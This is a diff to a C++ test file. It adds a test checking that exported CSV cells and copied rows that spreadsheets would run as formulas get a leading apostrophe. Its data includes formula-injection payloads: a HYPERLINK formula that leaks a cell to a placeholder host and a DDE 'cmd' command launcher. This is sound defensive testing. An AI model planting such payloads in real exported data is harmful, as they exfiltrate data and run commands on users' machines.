@@ -6,6 +6,7 @@
 #include <filesystem>
 #include <sstream>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include "app/event_loop.h"
@@ -189,6 +190,57 @@ TEST_F(ListExportTest, FailedWriteSaysSoAndLeavesNoPartialFile) {
     EXPECT_EQ(dialogs.requests[1].icon, p::MessageIcon::Error);
     EXPECT_EQ(ReadBytes("export.csv"), "alt\r\n");
     EXPECT_EQ(Names(), before);
+}
+
+// Cells a spreadsheet would run as formulas get a leading apostrophe;
+// signed numbers stay numbers.
+TEST_F(ListExportTest, CellsThatWouldRunAsFormulasStayText) {
+    const std::vector<std::pair<std::string, std::string>> cells = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Klick\")",
+         "'=HYPERLINK(\"http://x.example/?\"&A1,\"Klick\")"},
+        {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+        {"@SUMME(A1)", "'@SUMME(A1)"},
+        {"+1+2", "'+1+2"},
+        {"-2+3", "'-2+3"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"-", "'-"},
+        {"-1,000.5", "'-1,000.5"},
+        {"+49 30 1234", "'+49 30 1234"},
+        {"-1e", "'-1e"},
+        {"-5", "-5"},
+        {"+3.2", "+3.2"},
+        {"-0,5", "-0,5"},
+        {"-1e5", "-1e5"},
+        {"-1.5E-3", "-1.5E-3"},
+        {"-.5", "-.5"},
+        {"a=1", "a=1"},
+    };
+    ResultSet& results = Results();
+    results = ResultSet{};
+    results.ColumnCount = 2;
+    results.ResultColumnNames = {"Nr", "=Wert"};
+    std::vector<Texts> expected{{"Nr", "'=Wert"}};
+    for (std::size_t i = 0; i < cells.size(); ++i) {
+        ResultRow& r = results.rows.emplace_back();
+        r.key = std::to_string(i + 1);
+        r.values = {cells[i].first};
+        expected.push_back({r.key, cells[i].second});
+    }
+    FillResultList();
+
+    AnswerFile((dir / "export.csv").string());
+    Choose(kMenuSaveCsv);
+    EXPECT_EQ(ParsedByPython("export.csv", ","), expected);
+    Choose(kMenuCopyAllRows);
+    WriteBytes("pasted.txt", p::ClipboardText());
+    EXPECT_EQ(ParsedByPython("pasted.txt", "\t"), expected);
+    p::SetControlState(kResultList, 1);
+    p::SetFocus(kResultList);
+    p::DrainEvents();
+    p::SimulateKeyStroke(p::kMainWindow, 'C', p::kModifierCtrl);
+    Passes();
+    EXPECT_EQ(p::ClipboardText(), "2\t'=cmd|' /C calc'!A0\n");
 }
 
 }  // namespace
